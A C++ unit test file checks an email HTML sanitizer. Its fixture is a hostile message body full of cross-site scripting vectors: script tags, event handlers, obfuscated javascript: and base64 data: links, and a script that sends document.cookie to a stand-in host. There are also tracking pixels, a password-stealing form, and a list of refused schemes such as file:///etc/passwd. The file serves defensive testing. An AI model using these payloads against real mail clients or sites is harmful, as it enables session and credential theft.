/*
 * Checks the mail sanitizer from three sides: a hostile body must lose its active and remote parts
 * but keep its readable text, ordinary markup must come back unchanged, and link addresses are
 * accepted or refused by their scheme. The first two run whole bodies through sanitize(), while
 * the last calls the link check directly.
 */
#include "suite/common/html/html_sanitizer.h"

#include <gtest/gtest.h>

namespace {

// A hostile message body: every way of running code or reaching the network that a
// mail body has been seen to try.
const char *const hostile = R"html(<html><head><style>p { background: url(http://traceur.example/p.png) }</style>
<meta http-equiv="refresh" content="0;url=http://piege.example"><base href="http://piege.example/"></head>
<body onload="voler()">
<p style="width: expression(alert(1))" onclick="alert(2)">Bonjour <b>Lina</b>,</p>
<script>document.location = "http://piege.example/?c=" + document.cookie</script>
<img src="http://traceur.example/pixel.gif" onerror="alert(3)" alt="pixel">
<img src=x onerror=alert(4)>
<a href="javascript:alert(5)">le lien piégé</a>
<a href=" JaVa&#x09;ScRiPt:alert(6)">autre lien</a>
<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCg3KTwvc2NyaXB0Pg==">données</a>
<a href="https://nimbeo.example/notes?x=1" data-track="1" onmouseover="alert(8)">les notes</a>
<iframe src="http://piege.example/cadre"></iframe>
<form action="http://piege.example/vol"><input name="mdp" value="secret"><button formaction="http://piege.example">Valider</button>Texte du formulaire</form>
<object data="x.swf"></object><embed src="y.swf">
<svg><script>alert(9)</script><a xlink:href="javascript:alert(10)">svg</a></svg>
<!-- <script>alert(11)</script> -->
<p>À bientôt &amp; merci &lt;3</p>
</body></html>)html";

} // namespace

TEST(HtmlSanitizer, HostileBodyComesOutInertWithItsText)
{
    const QString clean = htmlsafe::sanitize(QString::fromUtf8(hostile));
    // The search ignores case, so a mixed spelling such as JaVaScRiPt is found too. Fragments are
    // enough here, because none of them belongs to the text that must remain.
    for (const char *forbidden :
         {"<script", "<style", "<iframe", "<form", "<input", "<button", "<object", "<embed", "<meta", "<base", "<svg",
          "onload", "onclick", "onerror", "onmouseover", "style=", "expression", "javascript", "JaVa", "data:text",
          "data-track", "traceur.example", "piege.example", "alert(", "secret", "<!--", "<img"})
        EXPECT_FALSE(clean.contains(QLatin1String(forbidden), Qt::CaseInsensitive)) << forbidden << "\n" << qPrintable(clean);
    // Refused links keep their words and the form keeps its loose text. The https link keeps its
    // address, loses data-track and gains target and rel.
    for (const char *kept : {"Bonjour <b>Lina</b>,", "le lien piégé", "autre lien", "données", "Texte du formulaire",
                             "À bientôt &amp; merci &lt;3",
                             R"(<a href="https://nimbeo.example/notes?x=1" target="_blank" rel="noopener noreferrer">les notes</a>)"})
        EXPECT_TRUE(clean.contains(QString::fromUtf8(kept))) << kept << "\n" << qPrintable(clean);
}

TEST(HtmlSanitizer, KeepsOrdinaryMailMarkup)
{
    const QString body = QStringLiteral("<p>Liste :</p><ul><li>un</li><li><i>deux</i></li></ul>"
                                        "<table border=\"1\"><tbody><tr><td colspan=\"2\">case</td></tr></tbody></table>"
                                        "<p>--<br>Cordialement,<br><strong>Utilisateur</strong></p>"
                                        "<img src=\"cid:logo@nimbeo\" alt=\"logo\">");
    // Full equality also fixes attribute order and quoting. The image stays because cid: names a
    // part of the message itself, unlike the remote images above.
    EXPECT_EQ(htmlsafe::sanitize(body), body);
}

TEST(HtmlSanitizer, LinkSchemes)
{
    // A colon marks a scheme only ahead of any slash, question mark or hash, so "?q=a:b" and
    // "dossier/a:b" count as relative addresses.
    for (const char *safe : {"https://a.example", "http://a.example", "mailto:x@a.example", "tel:+33100000000",
                             "cid:part1", "/relatif", "page.html", "#ancre", "?q=a:b", "dossier/a:b"})
        EXPECT_TRUE(htmlsafe::isSafeLink(QString::fromLatin1(safe))) << safe;
    // Neither a leading space nor a line break inside the word hides a scheme: "java\nscript:x" is
    // refused like "javascript:x".
    for (const char *unsafe : {"javascript:x", " javascript:x", "java\nscript:x", "vbscript:x", "data:text/html,x",
                               "file:///etc/passwd", "ftp://a.example"})
        EXPECT_FALSE(htmlsafe::isSafeLink(QString::fromLatin1(unsafe))) << unsafe;
}
